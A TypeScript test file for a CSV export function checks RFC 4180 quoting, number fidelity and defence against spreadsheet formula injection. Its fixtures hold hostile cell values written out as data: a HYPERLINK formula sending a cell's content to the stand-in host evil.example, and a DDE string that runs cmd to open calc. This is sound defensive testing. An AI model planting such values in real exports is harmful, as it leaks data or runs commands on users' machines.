import { describe, expect, it } from 'vitest';
import { read, type CellObject } from 'xlsx';
import type { Data } from '../indicator/data';
import { csvField, tableCsv } from './table_csv';

/**
 * A reader of RFC 4180 records, written here from the RFC and not from the
 * writer: fields split at commas, quoted fields may hold commas, quotes
 * (doubled) and line ends; records end with CR LF.
 */
function parseCsv(text: string): string[][] {
  const records: string[][] = [];
  let record: string[] = [];
  let field = '';
  let quoted = false;
  for (let i = 0; i < text.length; i++) {
    const char = text[i];
    if (quoted) {
      // The doubled quote has to be tested before the closing one, or `""` inside a field would
      // end it. The extra `i++` skips the second quote of the pair.
      if (char === '"' && text[i + 1] === '"') {
        field += '"';
        i++;
      } else if (char === '"') quoted = false;
      else field += char;
    } else if (char === '"' && field === '') quoted = true;
    else if (char === ',') {
      record.push(field);
      field = '';
    } else if (char === '\r' && text[i + 1] === '\n') {
      record.push(field);
      records.push(record);
      record = [];
      field = '';
      i++;
    } else field += char;
  }
  // Anything left over means the text stopped without CR LF, which is an error here rather than a
  // last record.
  if (field !== '' || record.length > 0) throw new Error(`last record not ended by CR LF: ${JSON.stringify(record)}`);
  return records;
}

/**
 * The rows hold the difficult values: a sum with a long binary remainder, a number that prints
 * with an exponent, a real zero beside nulls, negative numbers, and sources with quotes, a comma
 * and a line end.
 */
const rows: Data[] = [
  { annee: 2019, compare: '≥', cible: 70, realisation: 72.5, unite: '%', source: 'Enquête démographique et de santé' },
  {
    annee: 2020,
    compare: '≤',
    cible: 0.1 + 0.2,
    realisation: 12.345678901234567,
    unite: '‰',
    source: 'Registre, "civil"',
  },
  { annee: 2021, compare: '', cible: null, realisation: 0, unite: '%', source: 'Ligne 1\nLigne 2' },
  { annee: 2022, compare: '=', cible: 1e21, realisation: null, unite: '', source: '' },
  { annee: 2023, compare: '>', cible: -5, realisation: -7, unite: '', source: '' },
];

describe('the CSV file', () => {
  const bytes = tableCsv(rows);

  it('starts with the UTF-8 byte order mark and keeps accents as UTF-8', () => {
    expect([...bytes.subarray(0, 3)]).toEqual([0xef, 0xbb, 0xbf]);
    // `ignoreBOM: true` keeps the mark in the decoded text so that it can be checked, and `fatal`
    // throws on bytes that are not UTF-8. The default decoder used below drops the mark, so the
    // first field reads `year`.
    const text = new TextDecoder('utf-8', { fatal: true, ignoreBOM: true }).decode(bytes);
    expect(text.startsWith('\uFEFFyear,')).toBe(true);
    expect(text).toContain('Enquête démographique');
  });

  it('has one header row, then one record per year with the values as the server sent them', () => {
    const text = new TextDecoder().decode(bytes);
    expect(parseCsv(text)).toEqual([
      ['year', 'target_comparison', 'target_value', 'achieved_value', 'unit', 'source', 'status'],
      ['2019', '≥', '70', '72.5', '%', 'Enquête démographique et de santé', 'met'],
      // every digit of the number, "." as the decimal mark; quotes, commas and line ends kept
      ['2020', '≤', '0.30000000000000004', '12.345678901234567', '‰', 'Registre, "civil"', 'not_met'],
      // a missing value is an empty field, never 0; a real 0 stays 0
      ['2021', '', '', '0', '%', 'Ligne 1\nLigne 2', ''],
      // a comparison "=" is a text a spreadsheet would run: it opens as the text "'="
      ['2022', "'=", '1e+21', '', '', '', ''],
      ['2023', '>', '-5', '-7', '', '', 'not_met'],
    ]);
  });

  it('reads back every value exactly', () => {
    const [, ...records] = parseCsv(new TextDecoder().decode(bytes));
    records.forEach((record, index) => {
      const row = rows[index] as Data;
      // `Number('')` is 0, so an empty field must become null first, or a missing value would pass
      // for a real zero.
      expect(record[2] === '' ? null : Number(record[2])).toBe(row.cible);
      expect(record[3] === '' ? null : Number(record[3])).toBe(row.realisation);
    });
  });

  it.each([
    ['plain', 'plain'],
    ['a,b', '"a,b"'],
    ['say "hi"', '"say ""hi"""'],
    ['two\r\nlines', '"two\r\nlines"'],
    ['', ''],
  ])('quotes %j as %j', (text, field) => {
    expect(csvField(text)).toBe(field);
  });

  it('ends every record, the last one too, with CR LF', () => {
    const text = new TextDecoder().decode(bytes);
    expect(text.endsWith('not_met\r\n')).toBe(true);
    // The header and five rows make six records, and the final CR LF leaves an empty seventh
    // piece. The bare line feed inside the 2021 source does not split.
    expect(text.split('\r\n')).toHaveLength(rows.length + 2);
  });
});

describe('plan texts that a spreadsheet would run', () => {
  // texts as a proxy or a careless edit could put into the plan: each would run, or hide a formula, once opened
  const hostile: Data[] = [
    {
      annee: 2019,
      compare: '=',
      cible: -12.5,
      realisation: -0.25,
      unite: '=HYPERLINK("http://evil.example/?x="&A1,"clic")',
      source: '@SUM(1,2)',
    },
    { annee: 2020, compare: '≥', cible: 70, realisation: -7, unite: '+1+1', source: '-2+3' },
    { annee: 2021, compare: '≤', cible: 0, realisation: 1, unite: '\t=1+1', source: "\r=cmd|' /C calc'!A0" },
    { annee: 2022, compare: '', cible: null, realisation: -1e21, unite: '%', source: 'Enquête = 2 + 2 @ -1' },
  ];
  /** The file as SheetJS opens it: a cell it reads as a formula has `f`; numbers are `n` cells. */
  const sheet = () => {
    const book = read(tableCsv(hostile), { type: 'array', cellFormula: true, raw: false });
    return book.Sheets[book.SheetNames[0] ?? '']!;
  };
  const cell = (ref: string): CellObject => sheet()[ref] as CellObject;

  it('opens with no formula cell at all', () => {
    const formulas = Object.entries(sheet())
      .filter(([ref, value]) => !ref.startsWith('!') && (value as CellObject).f !== undefined)
      .map(([ref]) => ref);
    expect(formulas).toEqual([]);
  });

  it.each([
    ['B2', "'="],
    ['E2', '\'=HYPERLINK("http://evil.example/?x="&A1,"clic")'],
    ['F2', "'@SUM(1,2)"],
    ['E3', "'+1+1"],
    ['F3', "'-2+3"],
    ['E4', "'\t=1+1"],
    ['F4', "'\r=cmd|' /C calc'!A0"],
    // a sign inside a text is no formula: the text stays as it came
    ['F5', 'Enquête = 2 + 2 @ -1'],
  ])('%s is the text %j, a leading "\'" before what a spreadsheet would run', (ref, text) => {
    expect({ type: cell(ref).t, value: cell(ref).v }).toEqual({ type: 's', value: text });
  });

  it.each([
    ['A2', 2019],
    ['C2', -12.5],
    ['D2', -0.25],
    ['D3', -7],
    ['C4', 0],
    ['D5', -1e21],
  ])('%s stays the number %d, negatives included', (ref, value) => {
    expect({ type: cell(ref).t, value: cell(ref).v }).toEqual({ type: 'n', value });
  });

  it.each([
    ['=1+1', `"'=1+1"`],
    ['+1', `"'+1"`],
    ['-1', `"'-1"`],
    ['@A1', `"'@A1"`],
    ['\tx', `"'\tx"`],
    ['\rx', `"'\rx"`],
    ['=A1&"x"', `"'=A1&""x"""`],
    ['a=1', 'a=1'],
    [' =1', ' =1'],
    [-5, '-5'],
    [-0.5, '-0.5'],
    [null, ''],
  ] as const)('writes %j as %j', (value, field) => {
    expect(csvField(value)).toBe(field);
  });
});
